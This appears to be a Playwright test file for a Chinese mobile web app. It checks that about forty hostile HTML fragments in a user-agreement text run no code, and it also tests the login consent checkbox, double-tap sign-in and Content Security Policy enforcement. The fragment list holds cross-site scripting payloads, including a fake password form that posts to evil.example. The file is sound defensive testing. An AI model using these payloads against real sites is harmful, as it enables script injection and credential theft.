/*
 * Checks in a real browser that foreign markup, a hasty double tap and the app's own screens stay
 * within their bounds. The agreement test feeds fragments through a faked API answer and inspects
 * what reaches the page. The login tests cover the consent check and count the requests sent. The
 * last two tests gather content policy violations in a list on `window`, filled by a script that
 * runs before the app does, and expect it to stay empty while they move through the screens.
 */
import type { Page } from '@playwright/test'
import { ACCOUNTS, DEMO_PASSWORD, PATHS, expect, openScreen, recordApi, screenUrl, test } from './fixtures.js'

/**
 * The trailing star lets the pattern match with a query string as well.
 */
const AGREEMENT_API = '**/tarquel-app/api/v1/config/config/queryGzxy*'

// Each fragment tries to run code, leave the app, or put a control or an overlay on the screen.
const HOSTILE = [
  '<script>window.__pwned=1</script>',
  '<img src=x onerror="window.__pwned=2">',
  '<svg onload="window.__pwned=3"><circle r="5"/></svg>',
  '<svg><script>window.__pwned=4</script></svg>',
  '<a href="javascript:window.__pwned=5">链接</a>',
  '<a href="data:text/html,<script>alert(6)</script>">链接</a>',
  '<a href="JaVaScRiPt:window.__pwned=7">链接</a>',
  '<a href="&#106;avascript:window.__pwned=8">链接</a>',
  '<a href=" &#x09;javascript:window.__pwned=9">链接</a>',
  '<iframe src="javascript:parent.__pwned=10"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=11</script>"></iframe>',
  '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>登录</button></form>',
  '<input type="text" value="x" onfocus="window.__pwned=13" autofocus>',
  '<button onclick="window.__pwned=14">确定</button>',
  '<select><option>一</option><option>二</option></select>',
  '<textarea>请输入</textarea>',
  '<style>body{display:none}</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<p style="position:fixed;inset:0;background:red;z-index:99999">覆盖整个屏幕</p>',
  '<div style="background-image:url(javascript:alert(20))">背景</div>',
  '<object data="data:text/html,<script>parent.__pwned=21</script>"></object>',
  '<embed src="data:image/svg+xml,<svg onload=parent.__pwned=22>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=23>',
  '<details open ontoggle="window.__pwned=24"><summary>展开</summary>内容</details>',
  '<body onload="window.__pwned=25">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(26)">',
  '<base href="https://evil.example/">',
  '<video><source onerror="window.__pwned=28"></video>',
  '<audio src=x onerror="window.__pwned=29"></audio>',
  '<div onmouseover="window.__pwned=30">悬停这里</div>',
  '<img src="x" srcset="javascript:alert(31)">',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=32>"></noscript>',
  '<template><script>window.__pwned=33</script></template>',
  '<a href="#" onclick="window.__pwned=34">链接</a>',
  '<label><input type=checkbox>我同意</label>',
  '<div contenteditable="true">可以改写</div>',
  '<frameset><frame src="javascript:parent.__pwned=37"></frameset>',
  '<svg><a xlink:href="javascript:window.__pwned=38"><text y="20">点我</text></a></svg>',
  '<p style="font-weight:bold;position:absolute;top:0">标题</p>',
  '<div tabindex="0" onfocus="window.__pwned=40" accesskey="x">聚焦</div>',
]

/**
 * No element matching this list may be left in the agreement's text, whether or not its code ran.
 */
const CONTROLS =
  'form, input, button, select, textarea, option, label, iframe, frame, object, embed, style, link, meta, base, svg, math, ' +
  'video, audio, details, summary, script, noscript, template, [contenteditable], [tabindex]'

/**
 * Gives undefined as long as no fragment has run. Otherwise the number is the fragment's place in
 * the list counted from one, so 7 belongs to the text headed 第7条须知.
 */
async function pwned(page: Page): Promise<unknown> {
  return page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)
}

test('hostile agreement fragments run nothing and show no control, overlay or dangerous link', async ({ page }) => {
  test.setTimeout(150_000)
  // Keeps the loop below from passing merely because the list was emptied or cut short.
  expect(HOSTILE.length).toBeGreaterThanOrEqual(30)
  const dialogs: string[] = []
  // Fragments that call `alert` set no flag, so their dialogs are collected instead. With a
  // listener attached, each dialog must be closed here or the page would hang.
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  // The route handler reads this at each request, so one handler serves all fragments. It must be
  // set before the screen is opened.
  let current = ''
  await page.route(AGREEMENT_API, (route) =>
    route.fulfill({ json: { code: 1, msg: '', data: { configValue: encodeURIComponent(current) } } }),
  )
  for (const [i, fragment] of HOSTILE.entries()) {
    // The heading differs for each fragment (the first gives 第1条须知), so waiting for it shows that
    // this text has arrived and not the one before it.
    const marker = `第${i + 1}条须知`
    current = `<h2>${marker}</h2>${fragment}<p style="text-align:center;color:#333">结尾</p>`
    await openScreen(page, `${PATHS.xieyi}?type=1`)
    await expect(page.getByRole('heading', { name: marker })).toBeVisible()
    const text = page.locator('.xieyi__text')
    // Give failed loads and timers a moment to fire their handlers; hover and tap what is there.
    for (const el of await text.locator('p, div, img, span, h2').all()) {
      // A hover can fail when an element is covered or has moved. That is no result of this test,
      // so the error is dropped and the inspection goes on.
      if (await el.isVisible()) await el.hover().catch(() => {})
    }
    await page.waitForTimeout(150)
    // This function runs in the browser and cannot see the test's constants, so the selector list
    // is handed over as an argument. Everything is read in one call and thus describes a single
    // state of the page.
    const report = await text.evaluate((root, controls) => {
      const all = [...root.querySelectorAll('*')]
      return {
        controls: [...root.querySelectorAll(controls)].map((e) => e.outerHTML),
        handlers: all.flatMap((e) => [...e.attributes].filter((a) => /^on/i.test(a.name)).map((a) => a.name)),
        links: [...root.querySelectorAll('a[href]')]
          .map((a) => a.getAttribute('href') ?? '')
          .filter((h) => /^\s*(javascript|data|vbscript):/i.test(h)),
        placed: all.filter((e) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(e).position)).map((e) => e.outerHTML),
        styled: all.map((e) => e.getAttribute('style') ?? '').filter((s) => /url\(|position|expression/i.test(s)),
        bodyShown: getComputedStyle(document.body).display !== 'none',
        base: document.querySelectorAll('base').length,
      }
    }, CONTROLS)
    // Comparing the whole report shows all the leftovers of a fragment at once, with the fragment
    // as the message. Body display and `base` are looked up outside the text too, because a style
    // or a base element acts on the whole document.
    expect(report, fragment).toEqual({ controls: [], handlers: [], links: [], placed: [], styled: [], bodyShown: true, base: 0 })
    // What the text may use still formats it (a fragment left open may have swallowed the end).
    const end = text.getByText('结尾')
    // `count` does not wait: it gives 0 at once when the closing paragraph is absent, and the
    // check is skipped.
    if (await end.count()) await expect(end).toHaveCSS('text-align', 'center')
    await expect(page.getByText('协议', { exact: true })).toBeVisible()
    expect(await pwned(page), fragment).toBeUndefined()
  }
  expect(dialogs).toEqual([])
})

test.describe('the login screen', () => {
  test('the consent check is a checkbox: role, state, keyboard, and its text toggles it', async ({ page }) => {
    await openScreen(page, PATHS.login)
    const consent = page.getByRole('checkbox', { name: '登录即默认同意' })
    await expect(consent).toHaveAttribute('aria-checked', 'false')
    await expect(page.locator('.login__check')).toHaveAttribute('src', '/static/images/chose.png')
    await consent.focus()
    await page.keyboard.press('Space')
    await expect(consent).toHaveAttribute('aria-checked', 'true')
    await expect(page.locator('.login__check')).toHaveAttribute('src', '/static/images/checked.png')
    await page.keyboard.press('Enter')
    await expect(consent).toHaveAttribute('aria-checked', 'false')
    // Enter left the check off, so this click must turn it on and the click on the icon must turn
    // it off again. A click handled twice would leave the state as it was and fail here.
    await page.getByText('登录即默认同意', { exact: true }).click()
    await expect(consent).toBeChecked()
    await page.locator('.login__check').click()
    await expect(consent).not.toBeChecked()
    // The links beside it open their texts and leave the check alone.
    await page.getByText('《用户服务协议》', { exact: true }).click()
    await expect(page).toHaveURL(screenUrl(`${PATHS.xieyi}?type=1`))
  })

  for (const mode of ['password', 'code'] as const) {
    test(`a double tap on "登录" (${mode}) sends one sign-in and shows no failure after "登录成功"`, async ({ page, server }) => {
      // Recording has to start before the screen opens, so that no request is missed.
      const sent = await recordApi(page)
      await openScreen(page, PATHS.login)
      // The signin tests ask a login code for the other DM on this worker's server: one code per number a minute.
      const mobile = mode === 'password' ? ACCOUNTS.shop.mobile : ACCOUNTS.dm.mobile
      await page.getByPlaceholder('请输入手机号').fill(mobile)
      if (mode === 'password') {
        await page.getByText('密码登录', { exact: true }).click()
        await page.getByPlaceholder('请输入密码(6~12位)').fill(DEMO_PASSWORD)
      } else {
        await page.getByText('获取验证码', { exact: true }).click()
        await page.getByPlaceholder('请输入验证码').fill(await server.smsCode(mobile, 'login'))
      }
      await page.getByRole('checkbox').click()
      const toasts: string[] = []
      // Carries the toast texts from the page into the test's array. It must exist before the
      // observer below is installed, which calls it by name.
      await page.exposeFunction('__toast', (t: string) => toasts.push(t))
      await page.evaluate(() => {
        // Fires on any change under the body, so one toast may be reported several times; the set
        // in the last check folds these. Hidden toasts are passed over, and watching character
        // data catches an element whose text is replaced in place.
        new MutationObserver(() => {
          for (const el of document.querySelectorAll('.van-toast')) {
            const t = (el as HTMLElement).innerText.trim()
            if (t && getComputedStyle(el).display !== 'none') (window as unknown as { __toast(t: string): void }).__toast(t)
          }
        }).observe(document.body, { subtree: true, childList: true, characterData: true })
      })
      await page.getByRole('button', { name: '登录' }).dblclick()
      // Reaching the home screen means that a sign-in has gone through, so the requests are
      // counted only after that. If both taps had been sent, the count would be 2.
      await expect(page).toHaveURL(screenUrl(PATHS.home))
      const op = mode === 'password' ? 'user/login' : 'user/verificationCodeLogin'
      expect((await sent()).filter((r) => r.op === op)).toHaveLength(1)
      // "发送成功" of the code request may still be showing.
      expect([...new Set(toasts)].filter((t) => t !== '发送成功')).toEqual(['登录成功'])
    })
  }
})

test('the app runs under its content policy: sign-in, chat, pictures and texts report no violation', async ({ page, baseURL }) => {
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { __csp: string[] }).__csp = seen
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`))
  })
  const violations: string[] = []
  // `splice(0)` empties the page's list while reading it, so a later call does not report the same
  // entries again. It has to run before a new document replaces the list.
  const collect = async () => violations.push(...(await page.evaluate(() => (window as unknown as { __csp: string[] }).__csp.splice(0))))
  // These messages are kept on the test's side and so outlive a page load. A violation may be
  // counted both here and in the page's list, which does no harm where none is expected.
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) violations.push(m.text())
  })

  const first = await page.request.get(`${baseURL}/`)
  const policy = first.headers()['content-security-policy'] ?? ''
  expect(policy).toContain("default-src 'self'")
  expect(first.headers()['x-content-type-options']).toBe('nosniff')

  const frames: string[] = []
  // Must be attached before the sign-in, since frames that arrived earlier are not replayed.
  page.on('websocket', (ws) => ws.on('framereceived', (f) => frames.push(String(f.payload))))
  await openScreen(page, PATHS.login)
  await page.getByText('密码登录', { exact: true }).click()
  await page.getByPlaceholder('请输入手机号').fill(ACCOUNTS.shop.mobile)
  await page.getByPlaceholder('请输入密码(6~12位)').fill(DEMO_PASSWORD)
  await page.getByRole('checkbox').click()
  await page.getByRole('button', { name: '登录' }).click()
  await expect(page).toHaveURL(screenUrl(PATHS.home))
  await page.getByText('消息', { exact: true }).last().click()
  await collect()

  // The chat socket of the sign-in logs in.
  await expect.poll(() => frames.some((f) => /"action":1,"code":0/.test(f))).toBe(true)

  const MAP = '/pages/views/mine/shop-inform/map/map'
  for (const screen of [
    '/pages/views/mine/setup/contact-us/contact-us',
    '/pages/views/mine/userinfo/userinfo',
    `${PATHS.xieyi}?type=2`,
    MAP,
    '/pages/views/mine/setup/setup',
  ]) {
    await openScreen(page, screen)
    await page.waitForLoadState('networkidle')
    if (screen.includes('contact-us')) {
      const img = page.locator('.about__picture img')
      await expect(img).toBeVisible()
      // `complete` is also true for an image that failed to load; only a natural width above zero
      // shows that there is a picture.
      expect(await img.evaluate((i: HTMLImageElement) => i.complete && i.naturalWidth > 0)).toBe(true)
    }
    if (screen === MAP) {
      // Without a tile server the map draws its own grid; its marker and styles come from the app.
      await expect(page.locator('.leaflet-container')).toBeVisible()
      await expect(page.locator('.leaflet-marker-icon, .leaflet-interactive').first()).toBeVisible()
      await page.locator('.leaflet-container').click({ position: { x: 120, y: 200 } })
    }
    if (screen.includes('userinfo')) {
      const avatar = page.getByRole('img', { name: '头像' })
      // Polled because the avatar can be visible before its data has arrived.
      await expect.poll(() => avatar.evaluate((i: HTMLImageElement) => i.complete && i.naturalWidth > 0)).toBe(true)
    }
    await collect()
  }
  // This has to stand before the script below, which causes a violation on purpose. The last
  // `collect` also left the page's list empty for it.
  expect(violations).toEqual([])

  // The policy is in force: a script put in by hand does not run, and says so.
  await page.evaluate(() => {
    // Without a policy, a script element with text runs as soon as it is appended, so `__inline`
    // would be 1.
    const s = document.createElement('script')
    s.textContent = 'window.__inline = 1'
    document.body.append(s)
  })
  await expect.poll(async () => (await page.evaluate(() => (window as unknown as { __csp: string[] }).__csp)).length).toBeGreaterThan(0)
  expect(await page.evaluate(() => (window as unknown as { __inline?: number }).__inline)).toBeUndefined()
})

test('every screen of the registry opens under the content policy without a violation (shop and DM)', async ({ page, signInAs }) => {
  // Each path is opened once per role with up to 3 seconds of waiting for the network: with 41
  // paths, the fewest accepted below, that is 41 × 2 × 3 = 246 seconds at worst, before any
  // loading time.
  test.setTimeout(300_000)
  const { readFileSync } = await import('node:fs')
  const registry = readFileSync(new URL('../app/src/pages.ts', import.meta.url), 'utf8')
  // The registry is read as text, not imported, so only paths written as `path: '…'` in single
  // quotes are found. An entry `path: 'pages/a'` becomes `/pages/a`.
  const paths = [...registry.matchAll(/path: '([^']+)'/g)].map((m) => `/${m[1]}`).filter((p) => p !== PATHS.login)
  // If the registry's notation changed, the pattern might find nothing and the loops would pass
  // without opening a screen.
  expect(paths.length).toBeGreaterThan(40)
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { __csp: string[] }).__csp = seen
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`))
  })
  const violations: string[] = []
  for (const role of ['shop', 'dm'] as const) {
    await signInAs(page, role)
    for (const path of paths) {
      await openScreen(page, path)
      // A screen whose network never falls quiet costs 3 seconds and is then checked all the same.
      await page.waitForLoadState('networkidle', { timeout: 3000 }).catch(() => {})
      const seen = await page.evaluate(() => (window as unknown as { __csp?: string[] }).__csp ?? [])
      // Role and path are put in front because the check comes after both loops; the failure then
      // lists every screen concerned.
      violations.push(...seen.map((v) => `${role} ${path}: ${v}`))
    }
  }
  expect(violations).toEqual([])
})
